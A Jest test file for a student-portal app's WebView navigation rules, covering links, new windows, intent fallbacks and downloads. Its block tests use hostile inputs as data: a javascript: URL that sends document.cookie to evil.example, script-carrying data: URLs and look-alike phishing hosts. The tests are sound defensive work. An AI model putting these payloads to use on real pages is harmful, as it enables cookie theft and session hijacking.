import { screen } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { BASE, overlayShown, renderLoaded, warmUpPortalScreen } from '../../test/drivers/portalScreen';
import { settle } from '../../test/drivers/settle';
import { network } from '../../test/fakes/androidWebView';
import type { AndroidWebView } from '../../test/fakes/androidWebView';
import { LaunchError, openExternally } from '../platform/launcher';
import { showMessage } from '../platform/toast';
import type { WebViewHandle } from '../platform/webView';
import { createDecideNavigation, createDropLog, createHandleNewWindow, handleNewWindow, pageChanged } from './webViewRequests';
import { settings } from '../config/settings';
import { texts } from '../config/texts';

// The rest of the module stays real, so the LaunchError the tests throw is the class the app
// itself uses. Just the call that would leave the app is replaced.
jest.mock('../platform/launcher', () => ({
  ...jest.requireActual('../platform/launcher'),
  openExternally: jest.fn(() => Promise.resolve(true)),
}));

// Android's toast has no native module under Jest; the app reaches it only through showMessage.
jest.mock('../platform/toast', () => ({ showMessage: jest.fn() }));

const launcher = jest.mocked(openExternally);

warmUpPortalScreen();

beforeEach(() => {
  launcher.mockReset().mockResolvedValue(true);
  // Each test is a new page: what an earlier test dropped is logged again.
  pageChanged();
});

/**
 * What the student would notice if a request disturbed the screen: the address, the back history,
 * a load under way, the overlay and the selected tab. The history is copied to a new array of
 * addresses, so entries added later don't change a snapshot already taken.
 */
function screenState(view: AndroidWebView) {
  return {
    url: view.getUrl(),
    history: view.history.map((entry) => entry.url),
    pending: view.pending,
    overlay: overlayShown(),
    selected: screen.getByLabelText('Inicio').props.accessibilityState,
  };
}

/** Lets `happen` run on the loaded screen: `url` must reach the launcher once, and the screen stay as it was. */
async function expectHandedToApps(happen: (view: AndroidWebView) => Promise<unknown>, url: string): Promise<AndroidWebView> {
  const view = await renderLoaded();
  // Taken after the first load has finished and before anything happens, so a difference can come
  // from `happen` alone.
  const before = screenState(view);
  await happen(view);
  // Settling first means that a second, late call of the launcher would be counted as well.
  await settle();
  expect(launcher).toHaveBeenCalledTimes(1);
  expect(launcher).toHaveBeenCalledWith(url);
  expect(screenState(view)).toEqual(before);
  return view;
}

describe('navigation decisions through the screen', () => {
  test.each([
    'https://portal.example.com/cursos/',
    'http://portal.example.com/',
    'https://www.portal.example.com/cursos/',
    'https://portal.example.com/files/GUIA.PDF',
    // A portal file whose answer turns out to be a page (a WordPress attachment page, a login).
    'https://portal.example.com/?attachment_id=12',
  ])('%s loads in the web view and launches nothing', async (url) => {
    const view = await renderLoaded();
    // The click resolves with the decision: true lets the load go on, false cancels it. After a
    // true the load is still pending, so it has to be finished before the address is read.
    expect(await view.clickLink(url)).toBe(true);
    await view.finishPendingLoads();
    await settle();
    expect(view.getUrl()).toBe(url);
    expect(launcher).not.toHaveBeenCalled();
  });

  // The plain http PDF on the portal's host belongs here although the plain http page at the same
  // host loads in place above. Together the two rows show that http is accepted for pages and not
  // for files.
  test.each([
    'https://www.example.org/informe.pdf',
    'http://portal.example.com/files/guia.pdf',
    'https://wa.me/34600111222?text=Hola%20equipo',
    'https://api.whatsapp.com/send?phone=34600111222',
    'https://www.example.org/',
    // Look-alikes and mentions of the portal are outside pages.
    'https://portal.example.com.evil.example/login',
    'https://evil.example/?next=portal.example.com',
    'https://www.google.com/search?q=portal.example.com',
  ])('%s is cancelled and handed to the launcher as it is', async (url) => {
    const view = await renderLoaded();
    const before = screenState(view);
    expect(await view.clickLink(url)).toBe(false);
    await settle();
    expect(launcher).toHaveBeenCalledTimes(1);
    // The address must arrive character for character: the %20 in the wa.me link has to stay
    // encoded for the message to reach the chat as written.
    expect(launcher).toHaveBeenCalledWith(url);
    expect(screenState(view)).toEqual(before);
  });

  test.each(['https://portal.example.com/files/guia.pdf', 'https://portal.example.com/downloads/notas'])(
    'the portal file %s goes to the download manager, with the session, and the page stays',
    async (url) => {
      const view = await renderLoaded();
      const before = screenState(view);
      // Marks the address as a file on the fake network. The second address has no extension, so
      // nothing in it tells that it is a file.
      network.files.add(url);
      // The decision is still to allow the load. The file goes to the download manager while that
      // load runs, and the page on screen and its history stay.
      expect(await view.clickLink(url)).toBe(true);
      await view.finishPendingLoads();
      await settle();
      expect(view.downloadManager).toEqual([url]);
      expect(launcher).not.toHaveBeenCalled();
      expect(screenState(view)).toEqual(before);
    },
  );

  test('the answer does not wait for the launcher', async () => {
    const view = await renderLoaded();
    // This promise never settles. If the decision waited for the launcher, the click below would
    // never resolve and the test would time out.
    launcher.mockReturnValue(new Promise<boolean>(() => {}));
    expect(await view.clickLink('tel:+34600111222')).toBe(false);
    expect(launcher).toHaveBeenCalledWith('tel:+34600111222');
    // The next navigation is decided on its own.
    expect(await view.clickLink('https://portal.example.com/cursos/')).toBe(true);
  });

  test.each<[string, () => Promise<boolean>]>([
    [
      'no app takes the URL',
      () => Promise.reject(new LaunchError('ACTIVITY_NOT_FOUND', 'No Activity found to handle intent { sms:+34600 }')),
    ],
    ['the launcher rejects', () => Promise.reject(new Error('launcher gone'))],
    [
      'the launcher throws at once',
      () => {
        // Throws before there is any promise, so a catch on the launcher's result alone would miss
        // it.
        throw new Error('launcher gone');
      },
    ],
  ])('when %s, the failure is logged and the screen stays as it is', async (_name, failure) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    const before = screenState(view);
    // The failure is passed as a function, so its rejected promise is made when the launcher is
    // called and not earlier, when nothing would be there to handle it.
    launcher.mockImplementation(failure);
    expect(await view.clickLink('sms:+34600')).toBe(false);
    await settle();
    expect(warn).toHaveBeenCalledTimes(1);
    // The error itself is the second argument of the warning, so the log keeps its code and stack.
    expect(warn.mock.calls[0][1]).toBeInstanceOf(Error);
    expect(screenState(view)).toEqual(before);
    expect(screen.getByText('Marevia')).toBeTruthy();
    warn.mockRestore();
  });
});

describe('every scheme reaches the rule', () => {
  // The library's own gate in front of onShouldStartLoadWithRequest would,
  // with its default origin list, hand these to Linking itself.
  test.each([
    'whatsapp://send?phone=34600111222',
    'tel:+34600111222',
    'mailto:info@example.org',
    'intent://scan/#Intent;scheme=zxing;end',
    'sms:+34600111222',
    'market://details?id=com.example.app',
  ])('%s', async (url) => {
    // The library's gate asks Linking.canOpenURL before it opens an address itself, so a call here
    // would mean the app's rule was passed over.
    const canOpenURL = jest.spyOn(Linking, 'canOpenURL');
    const view = await renderLoaded();
    expect(await view.clickLink(url)).toBe(false);
    await settle();
    expect(launcher).toHaveBeenCalledWith(url);
    expect(canOpenURL).not.toHaveBeenCalled();
    canOpenURL.mockRestore();
  });
});

describe('new windows', () => {
  test('a new window for a portal page loads into the same view, once per request', async () => {
    const view = await renderLoaded();
    const url = 'https://portal.example.com/cursos/?ref=1';
    await view.openWindow(url);
    await view.finishPendingLoads();
    await view.openWindow(url);
    await view.finishPendingLoads();

    // Marked loads: a page named the address, the student did not pick it in the app.
    expect(view.commands).toEqual(['loadUrlConfirmingDownloads', 'loadUrlConfirmingDownloads']);
    // The patched library destroys each window once it has handed its address over.
    expect(view.openWindows).toBe(0);
    expect(view.requests.map((request) => request.url)).toEqual([BASE, url, url]);
    expect(view.getUrl()).toBe(url);
    expect(overlayShown()).toBe(false);
    expect(launcher).not.toHaveBeenCalled();
  });

  test('a new window without a URL loads nothing', async () => {
    const view = await renderLoaded();
    const before = screenState(view);
    await view.openWindow('');
    expect(screenState(view)).toEqual(before);
    expect(view.commands).toEqual([]);
  });

  test('answers true, and loads nothing before the view exists', async () => {
    const view: WebViewHandle = { canGoBack: jest.fn(), goBack: jest.fn(), loadUrl: jest.fn(() => Promise.resolve()), loadUrlConfirmingDownloads: jest.fn(() => Promise.resolve()) };
    await expect(handleNewWindow(undefined, { url: 'https://portal.example.com/' })).resolves.toBe(true);
    await expect(handleNewWindow(view, { url: undefined })).resolves.toBe(true);
    expect(view.loadUrlConfirmingDownloads).not.toHaveBeenCalled();
    await expect(handleNewWindow(view, { url: 'HTTP://Portal.Example.com/cursos/' })).resolves.toBe(true);
    // A marked load: the window's address was named by a page, not picked by the student.
    expect(view.loadUrlConfirmingDownloads).toHaveBeenCalledWith('HTTP://Portal.Example.com/cursos/');
    expect(view.loadUrl).not.toHaveBeenCalled();
  });

  // A window's target goes where a link to it would go: any frame's script
  // may open one, so no outside page opens under the app's frame.
  test.each([
    'https://www.example.org/externo?ref=1',
    'https://portal.example.com.evil.example/login-expired',
    'https://evil.example/?q=portal.example.com',
    'http://portal.example.com/files/guia.pdf',
    'tel:+34600111222',
    'mailto:info@example.org',
    'whatsapp://send?phone=34600111222',
    'intent://scan/#Intent;scheme=zxing;end',
    'intent://portal.example.com/cursos/#Intent;scheme=https;end',
    'sms:+34600111222',
  ])('a new window for %s goes to the phone\'s apps, and the page stays', async (url) => {
    // The intent address that names the portal's host and scheme=https goes out too: what counts
    // is its own scheme, intent, and not what it would open.
    const view = await expectHandedToApps((loaded) => loaded.openWindow(url), url);
    // No loadUrl was given to the view, so the outside address was not even started there.
    expect(view.commands).toEqual([]);
  });

  test('a new window for a portal file loads it in place; the student is asked before the download manager takes it', async () => {
    const view = await renderLoaded();
    const url = 'https://portal.example.com/files/guia.pdf';
    network.files.add(url);
    await view.openWindow(url);
    await view.finishPendingLoads();
    await settle();
    expect(view.commands).toEqual(['loadUrlConfirmingDownloads']);
    expect([view.downloadQuestions, view.downloadManager]).toEqual([[url], []]);
    await view.answerDownloadQuestion(true);
    expect(view.downloadManager).toEqual([url]);
    expect([view.getUrl(), overlayShown()]).toEqual([BASE, false]);
    expect(launcher).not.toHaveBeenCalled();
  });

  test("a script's window.open without a tap loads nothing, and the native side logs it once per page", async () => {
    const view = await renderLoaded();
    const before = screenState(view);
    for (const url of ['https://portal.example.com/cursos/', 'https://portal.example.com/files/guia.pdf', 'https://www.example.org/']) {
      await view.openWindow(url, { gesture: false });
    }
    await view.finishPendingLoads();
    await settle();
    expect(screenState(view)).toEqual(before);
    expect([view.commands, view.requests.length, view.openWindows, view.refusedWindows]).toEqual([[], 1, 0, 3]);
    expect(view.nativeLog).toHaveLength(1);
    expect(launcher).not.toHaveBeenCalled();
  });

  // Neither the view nor the phone's apps get these. The mixed-case JavaScript row shows that the
  // scheme is compared without regard to case, and the last two that an address must be absolute
  // and start with its scheme. %j prints the address in quotes, which keeps the leading space
  // visible in the test's name.
  test.each([
    'javascript:alert(document.cookie)',
    'JavaScript:fetch("https://evil.example/?c="+document.cookie)',
    'data:text/html,<script>alert(1)</script>',
    'file:///sdcard/Download/page.html',
    'about:blank',
    'blob:https://portal.example.com/3f1c2a9e',
    'content://com.android.providers.downloads.documents/document/12',
    ' https://www.example.org/',
    '/cursos/',
  ])('a new window for %j is dropped and logged, never loaded', async (url) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    const before = screenState(view);
    await view.openWindow(url);
    await view.finishPendingLoads();
    expect(screenState(view)).toEqual(before);
    expect(view.commands).toEqual([]);
    expect(warn).toHaveBeenCalledTimes(1);
    // The refused address is logged unchanged, as an argument of its own.
    expect(warn.mock.calls[0][1]).toBe(url);
    expect(launcher).not.toHaveBeenCalled();
    warn.mockRestore();
  });

  test('a load that throws at once becomes a rejection the screen can catch', async () => {
    const view: WebViewHandle = {
      canGoBack: jest.fn(),
      goBack: jest.fn(),
      loadUrl: jest.fn(),
      loadUrlConfirmingDownloads: jest.fn(() => {
        throw new Error('view gone');
      }),
    };
    await expect(handleNewWindow(view, { url: 'https://portal.example.com/' })).rejects.toThrow('view gone');
  });
});

/** The app's own return address: where a browser sign-in comes back, with the page to show. */
const OWN_RETURN = `${settings.signInReturnUrl}?next=https://portal.example.com/perfil/`;

describe('addresses that go nowhere', () => {
  const NOWHERE = [
    'javascript:alert(document.cookie)',
    'JavaScript:void(0)',
    'data:text/html,<script>alert(1)</script>',
    'file:///sdcard/Download/page.html',
    'about:blank',
    'ABOUT:srcdoc',
    'blob:https://portal.example.com/3f1c2a9e',
    'content://com.android.providers.downloads.documents/document/12',
    OWN_RETURN,
    OWN_RETURN.toUpperCase(),
  ];

  test.each(NOWHERE)('a navigation to %j is cancelled, nothing is launched, and it is logged once per page', async (url) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    const before = screenState(view);
    expect(await view.clickLink(url)).toBe(false);
    expect(await view.clickLink(url)).toBe(false);
    await settle();
    expect(launcher).not.toHaveBeenCalled();
    expect(screenState(view)).toEqual(before);
    expect(warn).toHaveBeenCalledTimes(1);
    expect(warn.mock.calls[0][1]).toBe(url);
    pageChanged();
    await view.clickLink(url);
    expect(warn).toHaveBeenCalledTimes(2);
    warn.mockRestore();
  });

  test.each(NOWHERE.filter((url) => !url.toLowerCase().startsWith('about:')))('a new window for %j is dropped the same way', async (url) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    await view.openWindow(url);
    await view.openWindow(url);
    expect(view.commands).toEqual([]);
    expect(launcher).not.toHaveBeenCalled();
    expect(warn).toHaveBeenCalledTimes(1);
    warn.mockRestore();
  });

  test("a frame's about:blank or about:srcdoc loads: it is the frame's own empty document", () => {
    const decide = createDecideNavigation({ settings, openExternally: launcher, drops: createDropLog(jest.fn()) });
    const view = {} as WebViewHandle;
    expect(decide(view, { url: 'about:blank', isForMainFrame: false })).toBe('allow');
    expect(decide(view, { url: 'about:srcdoc', isForMainFrame: false })).toBe('allow');
    expect(decide(view, { url: 'about:blank', isForMainFrame: true })).toBe('cancel');
    expect(decide(view, { url: 'javascript:alert(1)', isForMainFrame: false })).toBe('cancel');
    expect(launcher).not.toHaveBeenCalled();
  });

  test('a page that drops 100,000 addresses writes a bounded log, shared by navigations and windows', async () => {
    const warn = jest.fn();
    const deps = { settings, openExternally: launcher, drops: createDropLog(warn) };
    const decide = createDecideNavigation(deps);
    const openWindow = createHandleNewWindow(deps);
    const view: WebViewHandle = { canGoBack: jest.fn(), goBack: jest.fn(), loadUrl: jest.fn(() => Promise.resolve()), loadUrlConfirmingDownloads: jest.fn(() => Promise.resolve()) };
    for (let i = 0; i < 100_000; i += 1) {
      expect(decide(view, { url: `javascript:void(${i})` })).toBe('cancel');
    }
    await openWindow(view, { url: 'data:text/html,1' });
    expect(warn.mock.calls.length).toBe(21);
    expect(warn.mock.calls.at(-1)?.[0]).toMatch(/not logged/);
    deps.drops.pageChanged();
    await openWindow(view, { url: 'data:text/html,1' });
    expect(warn).toHaveBeenCalledTimes(22);
    expect(view.loadUrlConfirmingDownloads).not.toHaveBeenCalled();
  });
});

describe("a frame's navigation (an advert, an embedded player)", () => {
  test.each([
    ['another app, without a tap: refused, logged once', 'whatsapp://send?phone=34600111222', 'sub', false, false, 1],
    ['an intent:, without a tap: refused', 'intent://scan/#Intent;scheme=zxing;end', 'sub', false, false, 1],
    ['a phone number, without a tap: refused', 'tel:+34600111222', 'sub', false, false, 1],
    ['another app, after a tap in the frame: launched', 'whatsapp://send?phone=34600111222', 'sub', true, true, 0],
    ["the main frame's script, without a tap: launched as before", 'tel:+34600111222', 'main', false, true, 0],
  ] as const)('to %s', async (_case, url, frame, gesture, launched, logged) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    const before = screenState(view);
    expect(await view.clickLink(url, { frame, gesture })).toBe(false);
    expect(await view.clickLink(url, { frame, gesture })).toBe(false);
    await settle();
    expect(launcher.mock.calls).toEqual(launched ? [[url], [url]] : []);
    expect(screenState(view)).toEqual(before);
    expect(warn.mock.calls.map(([, dropped]) => dropped)).toEqual(Array(logged).fill(url));
    warn.mockRestore();
  });

  test.each(['https://www.example.org/anuncio', 'https://portal.example.com/files/guia.pdf'])(
    "to the web address %s is the web view's own business: the app is not asked, nothing is launched",
    async (url) => {
      const view = await renderLoaded();
      const before = screenState(view);
      expect(await view.clickLink(url, { frame: 'sub', gesture: false })).toBe(true);
      await settle();
      expect(launcher).not.toHaveBeenCalled();
      expect(screenState(view)).toEqual(before);
    },
  );
});

describe("an intent: address's web fallback", () => {
  const INTENT = 'intent://scan/#Intent;scheme=zxing;S.browser_fallback_url=x;end';
  const noApp = (fallbackUrl: string) =>
    Promise.reject(new LaunchError('ACTIVITY_NOT_FOUND', `No Activity found to handle intent { ${INTENT} }`, { fallbackUrl }));

  // Only the student's tap in the main frame may load it unmarked: a script's
  // fallback to a portal file must ask before it is downloaded.
  test.each([
    ['a tap', true, 'loadUrl'],
    ["a script's navigation, without a tap", false, 'loadUrlConfirmingDownloads'],
  ])('a portal page loads in the view, nothing more is launched; after %s, by %s', async (_case, gesture, command) => {
    const view = await renderLoaded();
    const fallback = 'https://portal.example.com/cursos/';
    launcher.mockImplementationOnce(() => noApp(fallback));
    expect(await view.clickLink(INTENT, { gesture })).toBe(false);
    await settle();
    await view.finishPendingLoads();
    expect(launcher).toHaveBeenCalledTimes(1);
    expect(view.commands).toEqual([command]);
    expect(view.getUrl()).toBe(fallback);
  });

  test.each([
    ['an outside page', 'https://www.example.org/app'],
    ['a portal file', 'http://portal.example.com/files/guia.pdf'],
  ])('%s is launched once, even when it fails in turn', async (_case, fallback) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    const before = screenState(view);
    launcher.mockImplementation(() => noApp(fallback));
    expect(await view.clickLink(INTENT)).toBe(false);
    await settle();
    expect(launcher.mock.calls).toEqual([[INTENT], [fallback]]);
    expect(warn).toHaveBeenCalledTimes(1);
    expect(screenState(view)).toEqual(before);
    warn.mockRestore();
  });

  test('from a new window, it is routed the same way', async () => {
    const view = await renderLoaded();
    launcher.mockImplementationOnce(() => noApp('https://portal.example.com/perfil/'));
    await view.openWindow(INTENT);
    await settle();
    await view.finishPendingLoads();
    expect(view.getUrl()).toBe('https://portal.example.com/perfil/');
  });

  test.each(['javascript:alert(1)', 'intent://x#Intent;end'])('a fallback of %j is not followed', async (fallback) => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    launcher.mockImplementation(() => noApp(fallback));
    await view.clickLink(INTENT);
    await settle();
    expect(launcher).toHaveBeenCalledTimes(1);
    expect(view.commands).toEqual([]);
    warn.mockRestore();
  });
});

describe('downloads', () => {
  const toast = jest.mocked(showMessage);
  // The toast mock is shared by the whole file, so its calls are cleared for the counts below.
  beforeEach(() => toast.mockReset());

  test('one from the portal, on a portal page, goes to the download manager, and nothing else happens', async () => {
    const view = await renderLoaded();
    const before = screenState(view);
    // Starts a download with no navigation before it, so the rule for downloads is tested apart
    // from the one for links.
    await view.download('https://portal.example.com/files/notas.pdf');
    await settle();
    expect(view.downloadManager).toEqual(['https://portal.example.com/files/notas.pdf']);
    expect(launcher).not.toHaveBeenCalled();
    expect(toast).not.toHaveBeenCalled();
    expect(screenState(view)).toEqual(before);
  });

  // Downloads are held to the portal's exact https origin. The cdn subdomain and the plain http
  // address both fall outside it, although pages on the www subdomain or over http load in the
  // app.
  test.each([
    'https://www.example.org/informe.zip',
    'http://portal.example.com/files/notas.pdf',
    'https://cdn.portal.example.com/files/notas.pdf',
  ])('one from %s goes to the phone\'s apps, not to the download manager', async (url) => {
    const view = await expectHandedToApps((loaded) => loaded.download(url), url);
    expect(view.downloadManager).toEqual([]);
  });

  test('a portal file linked from a page on a subdomain of the portal goes to the download manager', async () => {
    const view = await renderLoaded();
    await view.clickLink('https://moodle.portal.example.com/course/view.php?id=7');
    await view.finishPendingLoads();
    await view.download('https://portal.example.com/files/notas.pdf');
    await settle();
    expect(view.downloadManager).toEqual(['https://portal.example.com/files/notas.pdf']);
    expect(launcher).not.toHaveBeenCalled();
    expect(toast).not.toHaveBeenCalled();
  });

  test('a portal file started from a page that is not the portal\'s is not handed out: the student is told where to get it', async () => {
    const view = await renderLoaded();
    // A page of the portal's host over plain http is allowed in the app, but it is not the portal's site.
    await view.clickLink('http://portal.example.com/');
    await view.finishPendingLoads();
    await view.download('https://portal.example.com/files/notas.pdf');
    await settle();
    expect(view.downloadManager).toEqual([]);
    expect(launcher).not.toHaveBeenCalled();
    expect(toast).toHaveBeenCalledWith(texts.portalFileElsewhere);
  });

  test.each(['blob:https://portal.example.com/3f1c2a9e', 'data:text/csv;base64,bm90YSwxMA=='])(
    'one of %s says in Spanish that it can\'t be saved',
    async (url) => {
      const view = await renderLoaded();
      await view.download(url);
      await settle();
      expect(toast).toHaveBeenCalledTimes(1);
      expect(toast).toHaveBeenCalledWith(texts.cannotSaveFile);
      // The lines above compare the text with itself, so they would accept any wording. The
      // literal fixes what the student reads.
      expect(texts.cannotSaveFile).toBe('Este archivo no se puede guardar desde la app.');
      expect(launcher).not.toHaveBeenCalled();
      expect(view.downloadManager).toEqual([]);
    },
  );

  test('when no app takes it, the failure is logged and the screen stays as it is', async () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const view = await renderLoaded();
    const before = screenState(view);
    // A browser would normally take an https address, so this stands for a phone where none is
    // installed or enabled.
    launcher.mockRejectedValue(new LaunchError('ACTIVITY_NOT_FOUND', 'No Activity found to handle intent { https://www.example.org/x.bin }'));
    await view.download('https://www.example.org/x.bin');
    await settle();
    expect(warn).toHaveBeenCalledTimes(1);
    expect(screenState(view)).toEqual(before);
    warn.mockRestore();
  });
});

test('the handler follows the settings it is made with', () => {
  // A launcher of its own, passed in as an option, so the module mock plays no part in this test.
  const launch = jest.fn(() => Promise.resolve(true));
  const decide = createDecideNavigation({
    settings: { portalHost: 'campus.example.edu', chatLinkHosts: ['chat.example.net', 'c.example'] },
    openExternally: launch,
  });
  // An empty object will do, because these decisions depend on the address and the settings and
  // call nothing on the view.
  const view = {} as WebViewHandle;
  expect(decide(view, { url: 'https://campus.example.edu/cursos/' })).toBe('allow');
  // With no address there is nothing to compare or hand over, so the view is left to go on.
  expect(decide(view, { url: undefined })).toBe('allow');
  expect(launch).not.toHaveBeenCalled();
  // The host that counts as the portal in the other tests is an outside page under these settings,
  // which shows that the handler has no portal host built in.
  expect(decide(view, { url: 'https://portal.example.com/cursos/' })).toBe('cancel');
  expect(launch).toHaveBeenCalledWith('https://portal.example.com/cursos/');
});
